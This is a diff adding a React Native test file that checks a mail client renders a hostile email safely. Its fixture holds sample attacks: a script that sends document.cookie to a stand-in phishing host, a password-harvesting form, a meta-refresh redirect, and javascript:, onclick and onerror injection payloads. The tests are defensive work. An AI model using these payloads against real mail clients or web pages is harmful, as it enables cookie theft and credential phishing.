@@ -1,0 +1,100 @@
+import { fireEvent, render, screen } from '@testing-library/react-native';
+import * as Linking from 'expo-linking';
+import { Text } from 'react-native';
+
+import { Api } from '../api';
+
+import { MessageBody } from './message_body';
+
+const HOSTILE =
+  '<html><head><meta http-equiv="refresh" content="0;url=https://phish.invalid/login"><title>Account notice</title>' +
+  "<script>fetch('https://phish.invalid/steal?c=' + document.cookie)</script><style>p { color: red }</style>" +
+  '<base href="https://phish.invalid/"></head><body onload="document.body.innerHTML=\'hacked\'">' +
+  '<p>Dear customer,</p>' +
+  '<form action="https://phish.invalid/collect" method="post"><label>Your password</label>' +
+  '<input type="password" name="password"><button type="submit">Confirm</button></form>' +
+  '<p><a href="javascript:alert(1)">Review your account</a> · <a href="https://phish.invalid/verify" onclick="alert(2)">Verify now</a>' +
+  ' · <a href="/help">Help</a> · <a href="mailto:desk@example.com?subject=Hi">Write</a></p>' +
+  '<img src="x" onerror="alert(3)"><img src="/api/media/chart.png" width="300" height="100">' +
+  '<img src="https://mail.example.com.evil.net/p.gif"><img src=" https://tracker.invalid/p.gif">' +
+  '<img src="data:image/png;base64,iVBORw0KGgo="><img src="file:///sdcard/private.jpg">' +
+  '<iframe src="https://phish.invalid/frame"></iframe><o:p>Kept</o:p><center><font color="#c00">Red</font></center>' +
+  '<p>The Account Security Team</p></body></html>';
+
+function texts(): string[] {
+  return screen
+    .UNSAFE_getAllByType(Text)
+    .map((t) => t.props.children)
+    .filter((c): c is string => typeof c === 'string');
+}
+
+function images(): { uri: string; headers?: Record<string, string> }[] {
+  return screen.UNSAFE_root.findAll(
+    (n) => (n.type as unknown) === 'Image' && n.props.testID === 'mail-image',
+  ).map((n) => n.props.source);
+}
+
+beforeEach(() => {
+  const api = new Api({ fetch: () => new Promise(() => undefined) });
+  api.server = 'https://mail.example.com';
+  api.token = 'secret-token';
+  Api.reset(api);
+  jest.mocked(Linking.openURL).mockClear();
+});
+
+afterEach(() => Api.reset());
+
+describe('a hostile mail', () => {
+  it('shows its text and nothing that runs, submits, navigates or frames', () => {
+    render(<MessageBody html={HOSTILE} />);
+    const shown = texts().join('|');
+    for (const text of [
+      'Dear customer,',
+      'Your password',
+      'Verify now',
+      'Kept',
+      'Red',
+      'The Account Security Team',
+    ])
+      expect(shown).toContain(text);
+    for (const text of ['fetch(', 'color: red', 'Account notice', 'Confirm', 'hacked'])
+      expect(shown).not.toContain(text);
+    expect(screen.UNSAFE_root.findAll((n) => n.props.testID === 'p')).toHaveLength(0);
+  });
+
+  it('sends the token only to the server itself and holds back other hosts until asked', () => {
+    const held: number[] = [];
+    const onHeld = (n: number) => held.push(n);
+    const { rerender } = render(<MessageBody html={HOSTILE} onImagesHeld={onHeld} />);
+    const token = { Authorization: 'Bearer secret-token' };
+    expect(images()).toEqual([
+      { uri: 'https://mail.example.com/x', headers: token },
+      { uri: 'https://mail.example.com/api/media/chart.png', headers: token },
+      { uri: 'data:image/png;base64,iVBORw0KGgo=' },
+    ]);
+    expect(held.at(-1)).toBe(2);
+
+    rerender(<MessageBody html={HOSTILE} onImagesHeld={onHeld} allowRemoteImages />);
+    expect(images().slice(2)).toEqual([
+      { uri: 'https://mail.example.com.evil.net/p.gif' },
+      { uri: 'https://tracker.invalid/p.gif' },
+      { uri: 'data:image/png;base64,iVBORw0KGgo=' },
+    ]);
+    expect(held.at(-1)).toBe(0);
+  });
+
+  it('hands other apps only web, mail and phone links, resolved against the server', () => {
+    const onMailto = jest.fn();
+    render(<MessageBody html={HOSTILE} onMailto={onMailto} />);
+    fireEvent.press(screen.getByText('Review your account'));
+    expect(Linking.openURL).not.toHaveBeenCalled();
+    fireEvent.press(screen.getByText('Verify now'));
+    fireEvent.press(screen.getByText('Help'));
+    expect(jest.mocked(Linking.openURL).mock.calls).toEqual([
+      ['https://phish.invalid/verify'],
+      ['https://mail.example.com/help'],
+    ]);
+    fireEvent.press(screen.getByText('Write'));
+    expect(onMailto).toHaveBeenCalledWith('desk@example.com', 'Hi');
+  });
+});
